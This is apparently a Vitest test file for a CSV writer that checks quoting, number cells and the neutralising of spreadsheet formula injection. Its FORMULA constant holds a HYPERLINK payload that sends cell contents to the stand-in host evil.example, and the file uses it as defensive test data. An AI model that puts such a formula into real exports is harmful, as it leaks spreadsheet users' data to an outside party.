import { describe, expect, it } from "vitest";
import { bareField, csvText, numberCell, quotedField } from "./csv";

const FORMULA = '=HYPERLINK("http://evil.example/?d="&A1,"click")';

describe("csv", () => {
  it.each([
    ["plain", '"plain"'],
    ["", '""'],
    ['say "hi"', '"say ""hi"""'],
    ["a,b\r\nc", '"a,b\r\nc"'],
  ])("quotes %j", (value, quoted) => expect(quotedField(value)).toBe(quoted));

  it.each([
    [FORMULA, `"'=HYPERLINK(""http://evil.example/?d=""&A1,""click"")"`],
    ["+1 555 0100", `"'+1 555 0100"`],
    ["-2+3", `"'-2+3"`],
    ["@SUM(A1:A9)", `"'@SUM(A1:A9)"`],
    ["\t=1+1", `"'\t=1+1"`],
    ["\r=1+1", `"'\r=1+1"`],
    ["a=1", '"a=1"'],
    [" =1", '" =1"'],
  ])("writes the typed text %j so no spreadsheet runs it", (value, quoted) => expect(quotedField(value)).toBe(quoted));

  it.each([
    ["120.00", '"120.00"'],
    ["-1.50", '"-1.50"'],
    ["-3", '"-3"'],
    ["41200.5", '"41200.5"'],
    ["1e-7", '"1e-7"'],
    ["", '""'],
    ["-1+2", `"'-1+2"`],
    ["=1", `"'=1"`],
  ])("keeps the number cell %j a number, and nothing else", (value, quoted) => expect(quotedField(numberCell(value))).toBe(quoted));

  it.each([
    ["2026-08-20", "2026-08-20"],
    [numberCell("-3"), "-3"],
    ["=1+1", "'=1+1"],
    ["a,b", '"a,b"'],
    ['=A1,"x"', `"'=A1,""x"""`],
  ])("writes %j bare unless its text needs quotes", (cell, field) => expect(bareField(cell)).toBe(field));

  it("joins fields with commas and lines with CR LF, with no line end after the last", () => {
    expect(csvText([["a", '"b"'], ["1", "2"]])).toBe('a,"b"\r\n1,2');
    expect(csvText([])).toBe("");
  });
});
